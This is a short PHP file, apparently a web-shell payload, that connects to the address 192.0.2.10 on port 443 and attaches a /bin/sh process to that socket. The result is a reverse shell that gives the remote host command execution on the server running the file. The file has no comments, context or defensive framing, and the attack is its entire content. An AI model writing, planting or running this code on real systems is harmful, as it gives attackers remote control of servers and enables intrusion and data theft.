<?php
$s = stream_socket_client('tcp://192.0.2.10:443');
$p = proc_open('/bin/sh', [$s, $s, $s], $pipes);
proc_close($p);
